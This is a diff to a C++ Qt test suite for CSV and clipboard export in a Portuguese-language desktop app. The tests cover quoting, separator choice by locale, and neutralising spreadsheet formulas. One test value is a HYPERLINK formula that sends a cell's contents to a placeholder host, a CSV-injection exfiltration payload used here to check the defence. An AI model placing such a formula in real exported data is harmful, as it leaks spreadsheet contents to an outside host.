@@ -4,6 +4,7 @@
 #include "app/Database.h"
 #include "support/ScriptedDialogs.h"
 #include "support/TestDatabase.h"
+#include "ui/Grids.h"
 #include "ui/TableExport.h"
 #include "windows/TFVisualizar.h"
 
@@ -103,6 +104,36 @@ QStringList visible(const QStringList& row) {
     return row.mid(0, 2);
 }
 
+const QString kSemicolon = QStringLiteral("Arquivos CSV separados por ponto e vírgula (*.csv)");
+const QString kComma = QStringLiteral("Arquivos CSV separados por vírgula (*.csv)");
+const QString kCommaFirst = kComma + QStringLiteral(";;") + kSemicolon;
+
+// The file as Python's csv module reads it with `separator`.
+Cells readWithPython(const QString& path, QChar separator) {
+    QProcess python;
+    python.start(QStringLiteral("python3"),
+                 {QStringLiteral("-c"),
+                  QStringLiteral("import csv, json, sys\n"
+                                 "csv.field_size_limit(10**7)\n"
+                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
+                                 "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2], "
+                                 "strict=True))))\n"),
+                  path, QString(separator)});
+    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
+        qWarning() << python.readAllStandardError();
+        return {};
+    }
+    Cells out;
+    for (const QJsonValue& record :
+         QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
+        QStringList cells;
+        for (const QJsonValue& cell : record.toArray())
+            cells << cell.toString();
+        out << cells;
+    }
+    return out;
+}
+
 } // namespace
 
 class TstTableExport : public QObject {
@@ -114,12 +145,13 @@ private slots:
         QTest::addColumn<QList<int>>("rows");
         QTest::addColumn<QString>("expected");
         const QString title = QStringLiteral("Nome\tObs, nota\n");
-        QTest::newRow("one row, quotes and commas as they are")
+        QTest::newRow("one row: commas as they are, a quote makes a quoted cell")
             << int(QAbstractItemView::SelectRows) << QList<int>{0}
-            << title + QStringLiteral("a,b\tdiz \"oi\"\n");
-        QTest::newRow("rows apart, line breaks and tabs become spaces")
+            << title + QStringLiteral("a,b\t\"diz \"\"oi\"\"\"\n");
+        QTest::newRow("rows apart: line breaks and tabs stay inside quoted cells")
             << int(QAbstractItemView::SelectRows) << QList<int>{3, 1}
-            << title + QStringLiteral("linha1 linha2\tcr só\ntab aqui\tfim  \n");
+            << title +
+                   QStringLiteral("\"linha1\nlinha2\"\t\"cr\rsó\"\n\"tab\taqui\"\t\"fim\r\n\"\n");
         QTest::newRow("one cell of a cell-selecting grid copies its row")
             << int(QAbstractItemView::SelectItems) << QList<int>{2}
             << title + QStringLiteral("ação\t\n");
@@ -156,8 +188,9 @@ private slots:
         g.action(QStringLiteral("Exportar CSV…"))->trigger();
 
         QCOMPARE(dialogs.saveRequests,
-                 QStringList{QStringLiteral("Exportar CSV|lista.csv|Arquivos CSV (*.csv)")});
-        QVERIFY(dialogs.shown.isEmpty());
+                 QStringList{QStringLiteral("Exportar CSV|lista.csv|") + kCommaFirst});
+        QCOMPARE(dialogs.texts(QStringLiteral("Informação")),
+                 QStringList{QStringLiteral("4 linhas exportadas para \"%1\".").arg(path)});
         Cells expected{visible(kTitles)};
         for (const QStringList& row : kRows)
             expected << visible(row);
@@ -169,6 +202,108 @@ private slots:
         QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
         QVERIFY(bytes.mid(3).startsWith("Nome,\"Obs, nota\"\r\n\"a,b\",\"diz \"\"oi\"\"\"\r\n"));
         QVERIFY(bytes.endsWith("\"fim\r\n\"\r\n"));
+    }
+
+    // What a cell holds is exported whole, and nothing a spreadsheet would
+    // run as a formula: texts starting with = + - @, a tab or a carriage
+    // return get an apostrophe; numbers stay numbers. The copy keeps the
+    // text as it is.
+    void exportedCellsAreWholeAndNeverFormulas_data() {
+        QTest::addColumn<QVariant>("stored"); // the cell's stored value
+        QTest::addColumn<QString>("shown");   // what the grid shows
+        QTest::addColumn<QString>("exported");
+        QTest::addColumn<QString>("copied");
+        const QString link = QStringLiteral("=HYPERLINK(\"http://x.invalid\"&B3;\"clique\")");
+        QTest::newRow("=") << QVariant(link) << link << "'" + link
+                           << "\"" + QString(link).replace("\"", "\"\"") + "\"";
+        QTest::newRow("+") << QVariant("+1+2") << "+1+2"
+                           << "'+1+2"
+                           << "+1+2";
+        QTest::newRow("- in a text") << QVariant("-5") << "-5"
+                                     << "'-5"
+                                     << "-5";
+        QTest::newRow("@") << QVariant("@SUM(A1)") << "@SUM(A1)"
+                           << "'@SUM(A1)"
+                           << "@SUM(A1)";
+        QTest::newRow("tab") << QVariant("\tx") << "\tx"
+                             << "'\tx"
+                             << "\"\tx\"";
+        QTest::newRow("carriage return") << QVariant("\rx") << "\rx"
+                                         << "'\rx"
+                                         << "\"\rx\"";
+        QTest::newRow("a negative number") << QVariant(qlonglong(-5)) << "-5"
+                                           << "-5"
+                                           << "-5";
+        QTest::newRow("a decimal number") << QVariant(-1.5) << "-1,5"
+                                          << "-1,5"
+                                          << "-1,5";
+        QTest::newRow("ordinary text") << QVariant("ação") << "ação"
+                                       << "ação"
+                                       << "ação";
+        const QString message =
+            QStringLiteral("<b>") + QString(75000, u'm') + QStringLiteral("</b>");
+        QTest::newRow("a 75,005-character message shown cut")
+            << QVariant(message) << message.left(250) << message << message;
+    }
+    void exportedCellsAreWholeAndNeverFormulas() {
+        QFETCH(QVariant, stored);
+        QFETCH(QString, shown);
+        QFETCH(QString, exported);
+        QFETCH(QString, copied);
+        ScriptedDialogs dialogs;
+        Grid g;
+        g.model->removeRows(0, g.model->rowCount());
+        auto* cell = new QStandardItem(shown);
+        cell->setData(stored, ui::RawValueRole);
+        g.model->appendRow(
+            {cell, new QStandardItem(QStringLiteral("b")), new QStandardItem(QStringLiteral("c"))});
+
+        QTemporaryDir dir;
+        const QString path = dir.filePath(QStringLiteral("lista.csv"));
+        dialogs.saveAnswers.push_back(path);
+        g.action(QStringLiteral("Exportar CSV…"))->trigger();
+        QCOMPARE(readWithPython(path), (Cells{visible(kTitles), {exported, "b"}}));
+
+        g.view->selectRow(0);
+        QCOMPARE(ui::tsvOf(g.view), QStringLiteral("Nome\tObs, nota\n") + copied + "\tb\n");
+    }
+
+    // Semicolons are what spreadsheets in Portuguese read (the comma is
+    // their decimal mark): offered first under a Portuguese locale, the
+    // comma beside them, and the one chosen is used.
+    void theSeparatorIsOfferedAndChosen_data() {
+        QTest::addColumn<bool>("portuguese");
+        QTest::addColumn<QString>("chosen"); // empty: the one offered first
+        QTest::addColumn<QString>("offered");
+        QTest::addColumn<QString>("separator");
+        const QString semicolonFirst = kSemicolon + QStringLiteral(";;") + kComma;
+        QTest::newRow("português, o primeiro") << true << QString() << semicolonFirst << ";";
+        QTest::newRow("português, vírgula") << true << kComma << semicolonFirst << ",";
+        QTest::newRow("outra língua, o primeiro") << false << QString() << kCommaFirst << ",";
+        QTest::newRow("outra língua, ponto e vírgula") << false << kSemicolon << kCommaFirst << ";";
+    }
+    void theSeparatorIsOfferedAndChosen() {
+        QFETCH(bool, portuguese);
+        QFETCH(QString, chosen);
+        QFETCH(QString, offered);
+        QFETCH(QString, separator);
+        const QLocale before;
+        QLocale::setDefault(portuguese ? QLocale(QLocale::Portuguese, QLocale::Brazil)
+                                       : QLocale(QLocale::English, QLocale::UnitedStates));
+        const auto restore = qScopeGuard([&] { QLocale::setDefault(before); });
+        ScriptedDialogs dialogs;
+        QTemporaryDir dir;
+        const QString path = dir.filePath(QStringLiteral("lista.csv"));
+        dialogs.saveAnswers.push_back(path);
+        if (!chosen.isEmpty())
+            dialogs.saveFilterAnswers.push_back(chosen);
+        Grid g;
+        g.action(QStringLiteral("Exportar CSV…"))->trigger();
+        QCOMPARE(dialogs.saveRequests, QStringList{"Exportar CSV|lista.csv|" + offered});
+        Cells expected{visible(kTitles)};
+        for (const QStringList& row : kRows)
+            expected << visible(row);
+        QCOMPARE(readWithPython(path, separator.front()), expected);
     }
 
     void exportOverAnExistingFileReplacesIt() {
@@ -256,7 +391,7 @@ private slots:
             grid->visualRect(grid->model()->index(0, 2)).center());
         QCOMPARE(offered, (QStringList{"Copiar", "Exportar CSV…"}));
         QCOMPARE(dialogs.saveRequests,
-                 QStringList{QStringLiteral("Exportar CSV|erros.csv|Arquivos CSV (*.csv)")});
+                 QStringList{QStringLiteral("Exportar CSV|erros.csv|") + kCommaFirst});
         QCOMPARE(readWithPython(path), (Cells{{"Conferido?", "Data", "Mensagem"},
                                               {"S", "02/01/2026 10:00:00", "ação"},
                                               {"N", "01/01/2026 10:00:00", "falha, \"grave\""}}));
@@ -267,7 +402,9 @@ private slots:
         QTest::mouseDClick(grid->viewport(), Qt::LeftButton, {}, mark.center());
         QCOMPARE(QString::fromStdString(janela.cdsIntegErro().text(1, "CONFERIDO")),
                  QStringLiteral("S"));
-        QVERIFY(dialogs.shown.isEmpty());
+        QCOMPARE(dialogs.texts(QStringLiteral("Informação")),
+                 QStringList{QStringLiteral("2 linhas exportadas para \"%1\".").arg(path)});
+        QCOMPARE(dialogs.shown.size(), 1);
     }
 };
 
